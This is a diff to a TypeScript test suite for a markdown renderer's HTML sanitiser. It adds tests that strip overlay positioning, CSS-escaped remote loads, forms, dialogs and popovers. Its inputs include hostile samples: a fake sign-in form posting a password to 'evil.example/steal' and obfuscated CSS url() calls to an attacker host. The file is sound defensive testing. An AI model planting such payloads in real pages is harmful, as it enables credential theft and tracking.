@@ -5,7 +5,7 @@ import createDOMPurify from 'dompurify';
 import fc from 'fast-check';
 import { JSDOM } from 'jsdom';
 import { Marked } from 'marked';
-import { MD_CONFIG, createMd, fenceTitle, installParser, installSanitiser, isLocal, sanitise, type MarkdownParser, type Sanitiser } from './markdown';
+import { MD_CONFIG, createMd, fenceTitle, installParser, installSanitiser, isLocal, sanitise, type MarkdownParser, type OnePass, type Sanitiser } from './markdown';
 
 const PAGE = 'https://app.example/app.html';
 
@@ -15,13 +15,15 @@ function setup(opts: { docStyles?: { title: (s: string) => string }; page?: stri
   const parser = new Marked() as unknown as MarkdownParser;
   installParser(parser, { docStyles: () => opts.docStyles ?? null });
   installSanitiser(purify, () => opts.page ?? PAGE);
-  const md = createMd({ parser: () => parser, purify: () => purify });
+  const reparse = (html: string) => new dom.window.DOMParser().parseFromString(html, 'text/html');
+  const one: OnePass = { plain: createDOMPurify(dom.window as unknown as Window & typeof globalThis) as unknown as Sanitiser, pageHref: () => opts.page ?? PAGE, reparse };
+  const md = createMd({ parser: () => parser, purify: () => purify, onePass: () => one });
   const frag = (html: string) => {
     const el = dom.window.document.createElement('div');
     el.innerHTML = html;
     return el;
   };
-  return { dom, purify, parser, md, frag };
+  return { dom, purify, parser, md, frag, one };
 }
 
 const fence = (body: string, label = 'document') => '```' + label + '\n' + body + '\n```\n';
@@ -123,6 +125,76 @@ test('remote loads are stripped; local and inline images, links and harmless sty
   assert.deepEqual([a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')], ['https://example.org/page', '_blank', 'noopener noreferrer']);
 });
 
+test('styles that take an element out of the flow or above the page lose those parts', () => {
+  const { md, frag, dom } = setup();
+  // the position left in force, and whether the harmless rest stays (a parser that cannot read the
+  // declaration, like this test's, loses the whole attribute instead)
+  const cases: [string, string, boolean][] = [
+    ['position:fixed; top:0; z-index:2147483647; color:red', '', true],
+    ['POSITION : Absolute; color:red', '', false],
+    ['position:sticky;color:red', '', true],
+    ['position:fixed !important;color:red', '', true],
+    ['position:/**/fixed;color:red', '', true],
+    ['z-index:5;color:red', '', true],
+    ['--p:fixed;position:var(--p);color:red', '', true],
+    ['position:fix\\65 d;color:red', '', false],
+    ['pos\\69tion:fixed;color:red', '', false],
+    ['position:fixed', '', false],
+    ['position:relative;color:red', 'relative', true],
+    ['position:static;color:red', 'static', true],
+  ];
+  for (const [style, position, rest] of cases) {
+    const kept = frag(md(`<div id="x" style="${style}">x</div>`)).querySelector('#x')!.getAttribute('style');
+    assert.doesNotMatch(kept ?? '', /(?:^|;)\s*(?:position\s*:\s*(?!static|relative)|z-index)|\\/i, style);
+    const probe = dom.window.document.createElement('div');
+    probe.setAttribute('style', kept ?? '');
+    assert.deepEqual([probe.style.getPropertyValue('position'), probe.style.getPropertyValue('color') === 'red'], [position, rest], style);
+  }
+});
+
+test('a style that loads from elsewhere through CSS escapes loses its style attribute', () => {
+  const { md, frag } = setup();
+  for (const style of [
+    'background:u\\72l(https://evil.example/a.png)', 'background:\\75rl(https://evil.example/a.png)',
+    'background:\\000075 rl(https://evil.example/a.png)', 'background-image:image-s\\65t("https://evil.example/a.png" 1x)',
+    'background:U\\52L(https://evil.example/a.png)',
+  ]) {
+    const el = frag(md(`<p id="x" style="${style}">x</p>`)).querySelector('#x')!;
+    assert.equal(el.hasAttribute('style'), false, style);
+  }
+});
+
+test('form parts go with their content; the task list check boxes and the block source stay', () => {
+  const { md, frag } = setup();
+  const out = frag(md([
+    '<form action="https://evil.example/steal"><p id="in-form">Password</p><input type="password" name="pw"><button id="b1">Sign in</button></form>',
+    '<input id="text" type="text"><input id="live" type="checkbox"><input id="img" type="image" src="/x.png">',
+    '<select><option>a</option></select><textarea id="ta">note</textarea><dialog open>Enter your password</dialog>',
+    '<p><button id="b2" popovertarget="fake">Continue</button></p><div id="fake" popover>Sign in again</div>',
+    '- [x] filed\n- [ ] served',
+    fence('# Draft\nbody'),
+  ].join('\n\n')));
+  for (const sel of ['form', '#in-form', '#b1', '#text', '#live', '#img', 'select', 'option', '#ta', 'dialog']) assert.equal(out.querySelector(sel), null, sel);
+  const boxes = [...out.querySelectorAll('input')].map((i) => [i.getAttribute('type'), i.hasAttribute('disabled'), i.hasAttribute('checked')]);
+  assert.deepEqual(boxes, [['checkbox', true, true], ['checkbox', true, false]]);
+  assert.equal(out.querySelectorAll('textarea[hidden][data-src]').length, 1);
+  assert.ok(out.querySelector('#b2'), 'a button stays');
+  assert.equal(out.querySelector('#fake')!.hasAttribute('popover'), false);
+});
+
+test('inside a document block markup shows as written and Markdown still applies; outside it markup stays markup', () => {
+  const { md, frag } = setup();
+  const source = 'Dear <CLIENT NAME>,\non <date of hearing> at <b>ten</b>, **sharp**.\n\n<div>held</div>';
+  const out = frag(md(fence('# Notice\n' + source) + '<b id="outside">bold</b>'));
+  const paper = out.querySelector('.docpaper')!;
+  assert.match(paper.textContent!, /Dear <CLIENT NAME>,\s*on <date of hearing> at <b>ten<\/b>, sharp\./);
+  assert.match(paper.textContent!, /<div>held<\/div>/);
+  assert.deepEqual([...paper.querySelectorAll('strong')].map((e) => e.textContent), ['sharp']);
+  assert.equal(paper.querySelectorAll('b, div, client').length, 0);
+  assert.equal((out.querySelector('textarea[data-src]') as HTMLTextAreaElement).value, '# Notice\n' + source);
+  assert.equal(out.querySelector('#outside')!.textContent, 'bold');
+});
+
 test('the hooks hold on direct sanitiser calls, even when the caller allows the elements', () => {
   const { purify, frag } = setup();
   const out = frag(String(purify.sanitize(
@@ -175,12 +247,12 @@ const markup: fc.Arbitrary<string> = fc.letrec<{ node: string }>((tie) => ({
 })).node;
 
 test('sanitising twice equals sanitising once, over generated inputs', () => {
-  const { purify, md } = setup();
-  const clean = (s: string) => sanitise(purify, s, MD_CONFIG);
+  const { purify, md, one } = setup();
+  // a second cleaning is one plain pass of the sanitiser, nothing settled about it
+  const again = (s: string) => String(purify.sanitize('<!doctype html>' + s, { ...MD_CONFIG }));
   fc.assert(fc.property(fc.array(markup, { maxLength: 6 }).map((xs) => xs.join('')), (input) => {
-    const once = clean(input);
-    assert.equal(clean(once), once);
+    for (const once of [sanitise(purify, input, MD_CONFIG), sanitise(purify, input, MD_CONFIG, one)]) assert.equal(again(once), once);
     const rendered = md(input);
-    assert.equal(clean(rendered), rendered);
+    assert.equal(again(rendered), rendered);
   }), { numRuns: Number(process.env.ZV_PROPERTY_RUNS) || 250 });
 });
